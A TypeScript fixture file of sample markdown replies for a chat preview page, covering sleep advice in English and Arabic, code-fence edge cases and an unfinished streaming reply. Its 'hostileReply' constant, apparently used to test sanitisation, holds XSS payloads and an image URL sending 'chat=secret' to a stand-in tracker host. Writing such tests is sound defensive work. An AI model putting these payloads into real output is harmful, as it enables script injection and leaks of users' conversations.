/** Replies of the kinds experts write, for the preview page. */

export const englishReply = `## Sleep, in short

Most adults need **7 to 9 hours** a night.

### Habits that help

A few help more than any gadget:

1. Keep the same wake-up time, *weekends too*.
2. Dim the lights an hour before bed.
3. Keep caffeine before noon.

> If you snore loudly or wake up gasping, see a doctor: that can be sleep apnoea.

| Habit | Effect |
|---|---|
| Fixed wake-up time | Falls asleep faster |
| No screens late | Deeper sleep |

More at [the sleep foundation](https://www.sleepfoundation.org/) or write to [the clinic](mailto:clinic@example.com). Use \`sleep --track\` to log nights.

---

#### A last word

Rest is part of training, not a break from it.`;

/**
 * Right-to-left counterpart of the English reply, with a bulleted list in place of the numbered
 * one. The inline `sleep --track` and the link's address keep left-to-right text inside Arabic
 * paragraphs, and the bold range uses Arabic-Indic digits; replacing them with plain Arabic words
 * would lose the mixed-direction cases.
 */
export const arabicReply = `## النوم باختصار

يحتاج معظم البالغين إلى **ما بين ٧ و٩ ساعات** كل ليلة. بعض العادات تفيد أكثر من أي جهاز:

- استيقظ في الموعد نفسه، *حتى في العطلة*.
- خفّف الإضاءة قبل النوم بساعة.
- تجنّب القهوة بعد الظهر.

> إن كان شخيرك عاليًا فاستشر طبيبًا.

| العادة | الأثر |
|---|---|
| موعد استيقاظ ثابت | نوم أسرع |
| لا شاشات ليلًا | نوم أعمق |

اقرأ المزيد في [موقع المؤسسة](https://www.sleepfoundation.org/) — ويمكنك تجربة الأمر \`sleep --track\`.`;

/**
 * Four fences that differ in their info string: a language with one overlong line, none at all,
 * `md` with markdown inside, and a capitalised `Chart` holding JSON. The backticks are escaped
 * because a bare one would end the template literal.
 */
export const codeReply = `Here is a small function, then the command to run it:

\`\`\`python
def nights_below(hours: list[float], goal: float = 7.0) -> int:
    """How many nights fell short of the goal."""
    return sum(1 for h in hours if h < goal)  # a line long enough to scroll sideways in a narrow panel
\`\`\`

\`\`\`
python3 sleep.py
\`\`\`

\`\`\`md
**Nested markdown** is drawn as markdown, without a frame:

- one
- two
\`\`\`

\`\`\`Chart
{"series": []}
\`\`\``;

/**
 * Stops inside an open `bash` fence, with no closing backticks and no final line break, like a
 * reply that is still arriving. Closing the fence would turn it into a finished reply and lose
 * that case.
 */
export const streamingReply = `Here is how to start:

1. Install the tool.
2. Run it once.

\`\`\`bash
npm install --save-dev sleep-tracker
npx sleep-tracker init`;

/** Everything a reply may hold to run code or reach another host; all of it stays inert. */
export const hostileReply = `Scripts stay text: <script>window.__pwned = "script"</script>

<img src="https://tracker.example/i.gif" onerror="window.__pwned = 'onerror'">

<iframe src="javascript:window.__pwned='frame'"></iframe>

A [javascript link](javascript:window.__pwned='link'), a [data page](data:text/html,<script>parent.__pwned=1</script>),
a [vbscript one](vbscript:msgbox(1)), a [scheme-relative one](//tracker.example/x), <javascript:window.__pwned='autolink'>,
and a [reference][bad].

A foreign image: ![the whole conversation](https://tracker.example/pixel.gif?chat=secret)

A data image: ![inline svg](data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9IndpbmRvdy5fX3B3bmVkPSdzdmcnIi8+)

[bad]: javascript:window.__pwned='reference'`;
